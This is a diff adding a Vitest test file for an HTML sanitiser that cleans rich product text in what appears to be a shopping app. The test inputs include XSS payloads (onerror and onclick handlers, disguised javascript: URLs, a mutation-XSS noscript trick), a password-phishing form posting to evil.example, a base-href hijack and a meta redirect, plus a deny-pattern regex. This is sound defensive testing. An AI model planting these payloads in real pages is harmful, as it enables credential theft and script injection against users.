@@ -1,0 +1,67 @@
+// @vitest-environment jsdom
+import { describe, expect, it } from 'vitest'
+import { prepareRichText, type RichTextOptions } from './richText'
+
+const PIC = 'https://img.example.com/a.png'
+const EVERY_OPTION: RichTextOptions[] = [{}, { lazyPictures: true }, { limitPictureWidth: true }]
+
+describe('prepareRichText', () => {
+  it.each([
+    [
+      'a form asking for a password',
+      '<form action="https://evil.example/steal"><p>请重新登录</p><input type="password" name="pw"><button>登录</button></form><p>好豆子</p>',
+      '<p>好豆子</p>',
+    ],
+    ['a lone password field', '<p>密码<input type="password"></p>', '<p>密码</p>'],
+    ['the other form controls', '<select><option>1</option></select><textarea>t</textarea><p>a</p>', '<p>a</p>'],
+    ['a fixed block covering the app', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">中奖了</div>', '<div>中奖了</div>'],
+    ['the app\'s own classes and ids', '<div class="van-overlay" id="app" data-test="pay-now">x</div>', '<div>x</div>'],
+    ['an error handler', '<img src=x onerror="alert(1)">', '<img src="x">'],
+    ['a click handler', '<p onclick="steal()">好豆子</p>', '<p>好豆子</p>'],
+    ['a script', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
+    ['a script address', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
+    ['a disguised script address', '<a href=" JaVa&#x09;Script:alert(1)">x</a>', '<a>x</a>'],
+    ['another scheme', '<a href="vbscript:x">x</a><a href="file:///etc/passwd">y</a>', '<a>x</a><a>y</a>'],
+    ['data addresses', '<img src="data:image/svg+xml;base64,PHN2Zz4="><a href="data:text/html,<b>x</b>">x</a>', '<img><a>x</a>'],
+    ['a picture set', `<img src="${PIC}" srcset="javascript:alert(1) 2x">`, `<img src="${PIC}">`],
+    ['a frame', '<iframe src="https://evil.example"></iframe><p>a</p>', '<p>a</p>'],
+    ['plugins', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/y"><p>a</p>', '<p>a</p>'],
+    ['an svg with a load handler', '<svg onload="alert(1)"><circle r="1"/></svg><p>a</p>', '<p>a</p>'],
+    ['math markup', '<math><mi>x</mi></math><p>a</p>', '<p>a</p>'],
+    ['a style sheet for the whole app', '<style>body{display:none}</style><p>a</p>', '<p>a</p>'],
+    ['an outside style sheet', '<link rel="stylesheet" href="https://evil.example/a.css"><p>a</p>', '<p>a</p>'],
+    ['a base address', '<base href="https://evil.example/"><a href="/a">a</a>', '<a href="/a">a</a>'],
+    ['a refresh to elsewhere', '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>a</p>', '<p>a</p>'],
+    ['a handler smuggled past a closing tag', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>', '<p></p>'],
+  ])('takes out %s', (_what, html, safe) => {
+    expect(prepareRichText(html)).toBe(safe)
+    for (const options of EVERY_OPTION) {
+      expect(prepareRichText(html, options)).not.toMatch(/<form|<input|<button|position:fixed|onerror|onclick|onload|<script|javascript:|data:|<iframe|<svg|<style|<base|<meta|<link/i)
+    }
+  })
+
+  it('lets content through as it came', () => {
+    const html =
+      '<h3>产地</h3><p>云南<strong>小粒</strong><em>咖啡</em><br></p><ul><li>一</li></ul><ol><li>二</li></ol>' +
+      '<table><thead><tr><th>项</th></tr></thead><tbody><tr><td colspan="2">值</td></tr></tbody></table>' +
+      '<blockquote>引</blockquote><hr><a href="https://shop.example/a?x=1&amp;y=2" title="t">链</a>' +
+      `<img src="${PIC}" alt="图" width="300"><span>s</span><div>d</div><a href="http://shop.example">旧</a>`
+    expect(prepareRichText(html)).toBe(html)
+  })
+
+  it.each([
+    ['no option', {}, `<P><IMG SRC="${PIC}" style="width:2000px" loading="eager"></P>`, `<p><img src="${PIC}"></p>`],
+    ['lazy pictures', { lazyPictures: true }, `<h3>产地</h3><IMG src="${PIC}" alt="细节">`, `<h3>产地</h3><img loading="lazy" src="${PIC}" alt="细节">`],
+    [
+      'the picture width limit, a style of its own notwithstanding',
+      { limitPictureWidth: true },
+      '<P><IMG SRC="wide.png" style="width:2000px"></P><Img\nsrc="a.png"/><img/>',
+      '<p><img style="max-width:100%;" src="wide.png"></p><img style="max-width:100%;" src="a.png"><img style="max-width:100%;">',
+    ],
+    ['the width limit on pictures only', { limitPictureWidth: true }, '<imgx src="a"> <p>img</p>', ' <p>img</p>'],
+  ])('writes %s on the pictures', (_what, options: RichTextOptions, html, shown) => {
+    expect(prepareRichText(html, options)).toBe(shown)
+  })
+
+  it.each([[undefined], [null], [42], ['']])('shows nothing for %o', (value) => expect(prepareRichText(value)).toBe(''))
+})
